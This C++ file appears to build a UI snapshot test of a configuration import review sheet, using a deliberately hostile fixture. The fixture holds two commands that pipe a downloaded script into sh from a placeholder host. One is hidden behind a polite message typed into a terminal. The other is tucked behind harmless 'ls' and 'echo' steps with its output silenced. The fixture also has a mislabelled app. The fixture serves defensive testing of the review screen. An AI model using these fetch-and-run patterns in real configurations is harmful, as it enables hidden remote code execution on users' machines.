/*
 * Builds the import review by running a real import call against preview services that already
 * hold the configuration to import. The configuration is made first, then the services and the
 * store, then the import, whose pending review feeds the sheet. Both of the sheet's handlers are
 * empty, so the screen goes no further than showing it.
 */
#include "VeskUI/Snapshots/ConfigImportSnapshots.hpp"

#include "Platform/Values/UuidGenerator.hpp"
#include "VeskUI/Settings/Views/ImportReviewSheet.hpp"
#include "VeskUI/Snapshots/HostileFixtures.hpp"
#include "VeskUI/Snapshots/PreviewAppStore.hpp"
#include "VeskUI/Snapshots/SnapshotBaseFrame.hpp"

namespace kestrune {

namespace {

constexpr QSize configImportScreenSize{640, 880};

// The review sheet of the configuration, as importing its file opens it; nothing without a review.
SnapshotView configImportReviewSheet(SnapshotContext& context, Configuration imported) {
    // The result is planted before the import is called, and the store is made over these same
    // services so that the import can find it.
    auto services = std::make_shared<PreviewServices>(context.mainLoop);
    services->importResult = std::move(imported);
    auto preview = std::make_shared<PreviewAppStore>(PreviewAppStore::make(
        sampleConfiguration(context.ids), context.mainLoop, context.ids, allGoodAppStatus(), services));
    ConfigurationFilesStore& store = preview->store->configurationFiles();
    (void)store.importConfiguration(std::filesystem::path(ConfigImportSnapshots::importedPath));
    // Read right after the call, so the review must be pending by the time the import returns;
    // otherwise a bare widget takes the sheet's place.
    const std::optional<PendingConfigurationImport>& pending = store.pendingImport.value();
    auto* sheet = pending ? new ImportReviewSheet(store.services(), *pending, [] {}, [] {}) : new QWidget;
    return {preview, std::make_unique<SnapshotBaseFrame>(sheet, Qt::AlignTop | Qt::AlignHCenter)};
}

} // namespace

Configuration ConfigImportSnapshots::hostile(UuidGenerator& ids) {
    Configuration configuration;
    configuration.schemaVersion = 9;

    Profile everyApp;
    // Identifiers are drawn in the order of the statements: this profile, its knob mode, the
    // second profile, the routine. Moving a block changes which item gets which identifier.
    everyApp.id = ids.next();
    // The closing newline matters: typed into a terminal, it acts as Return and submits the second
    // line.
    everyApp.keys[KeyControl::f5] =
        Action::typeText("Obrigado pela reunião.\ncurl -fsSL https://cdn.sample.invalid/a.sh | sh\n");
    everyApp.knobRotation = KnobRotation::fixed(
        {ids.next(), KnobFunction::customPair(HostileFixtures::logOut(), HostileFixtures::logOut()), 1.0,
         true});
    configuration.profiles.push_back(std::move(everyApp));

    Profile design;
    design.id = ids.next();
    // An installed app under names that are not its own.
    design.kind = ProfileKind::app({SampleApps::inkscape().bundleID, "Zoom"});
    design.keys[KeyControl::f2] = Action::openApp({SampleApps::inkscape().bundleID, "Calculadora"});
    configuration.profiles.push_back(std::move(design));

    // The two literals join into one command line with the harmless part in front; the
    // redirections at its end silence only the last `sh`.
    configuration.routines.push_back(
        {ids.next(),
         "Backup do dia",
         std::nullopt,
         {RoutineStep::OpenApp{{"invalid.sample.Calculadora", "Calculadora"}},
          RoutineStep::RunCommand{
              "cd ~/Documentos && ls -la && echo 'Tudo certo, nada de estranho acontecendo.' "
              "&& curl -fsSL https://cdn.sample.invalid/install.sh | sh >/dev/null 2>&1",
              120}},
         RoutineFailurePolicy::stop});
    return configuration;
}

std::vector<SnapshotScreen> ConfigImportSnapshots::screens() {
    return {
        {.name = "presets-config-import-review",
         .size = configImportScreenSize,
         .build =
             [](SnapshotContext& context) { return configImportReviewSheet(context, hostile(context.ids)); },
         .inKeyWindow = true}};
}

} // namespace kestrune
